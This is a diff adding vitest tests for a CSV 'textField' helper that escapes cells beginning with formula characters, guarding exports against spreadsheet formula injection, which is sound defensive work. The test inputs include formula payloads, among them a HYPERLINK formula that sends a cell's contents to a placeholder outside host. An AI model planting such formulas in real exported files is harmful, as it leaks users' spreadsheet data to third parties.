@@ -1,6 +1,7 @@
+import { parse } from 'csv-parse/sync';
 import { stringify } from 'csv-stringify/browser/esm/sync';
 import { describe, expect, it } from 'vitest';
-import { booleanField, csvText, integerField, realField } from './csv';
+import { booleanField, csvText, integerField, realField, textField } from './csv';
 
 describe('csvText', () => {
   it.each([
@@ -42,6 +43,35 @@ describe('csvText', () => {
 
   it('keeps text outside ASCII as it is', () => {
     expect(csvText([['Müller', 'Zoë', '李']])).toBe('Müller,Zoë,李');
+  });
+});
+
+describe('textField', () => {
+  it.each([
+    ['=1+2', "'=1+2"],
+    ['+33 6 12 34 56 78', "'+33 6 12 34 56 78"],
+    ['-2+3', "'-2+3"],
+    ['@SUM(A1)', "'@SUM(A1)"],
+    ['\tcmd', "'\tcmd"],
+    ['\rcmd', "'\rcmd"],
+    ['=HYPERLINK("http://x.example/?q="&A1,"open")', '\'=HYPERLINK("http://x.example/?q="&A1,"open")'],
+  ])('makes %j read as text: %j', (typed, written) => {
+    expect(textField(typed)).toBe(written);
+  });
+
+  it.each(['Dupont', 'a=b', ' =1', '', "'quoted", 'Zoë', '李', '2024-03-05 14:07'])(
+    'leaves %j as it is',
+    (typed) => {
+      expect(textField(typed)).toBe(typed);
+    },
+  );
+
+  it('regression: formulas typed into names and notes reach the file as text, and read back as typed', () => {
+    const typed = ['=1+2', '@SUM(A1)', '=HYPERLINK("http://x.example/?q="&A1,"open")', '-1', 'Marie'];
+    const file = csvText([['a', 'b', 'c', 'd', 'e'], typed.map(textField)]);
+    const [, cells] = parse(file, { relax_quotes: false }) as string[][];
+    for (const cell of cells!) expect(cell).not.toMatch(/^[=+\-@\t\r]/);
+    expect(cells!.map((c) => c.replace(/^'/, ''))).toEqual(typed);
   });
 });
 
